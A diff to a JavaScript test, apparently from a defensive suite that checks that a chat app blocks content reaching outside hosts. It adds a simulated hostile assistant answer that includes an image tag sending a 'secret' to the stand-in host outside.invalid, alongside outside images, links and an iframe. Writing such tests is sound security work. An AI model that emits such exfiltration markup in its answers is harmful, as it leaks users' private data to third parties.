@@ -226,7 +226,8 @@ describe('content that reaches for addresses outside the local cloud', () => {
     const { page, leaks } = await guardedPage(suite);
     await askFromTeamMeetingSettled(page, suite.stack.openUrl);
     const answer =
-      `Hostile answer <img src="${outside}/answer.png"> <img src="//outside.invalid/relative.png">\n\n` +
+      `Hostile answer <img src="${outside}/answer.png"> <img src="//outside.invalid/relative.png"> ` +
+      '<img src="https://outside.invalid/raw-exfil?secret=meeting-key-points">\n\n' +
       `![picture](${outside}/markdown.png) [a link](${outside}/link) <iframe src="${outside}/frame"></iframe>`;
     chatCloudAt(suite.stack.cloudUrl).db.prepare("UPDATE chat_messages SET message = ? WHERE role = 'assistant'").run(answer);
 
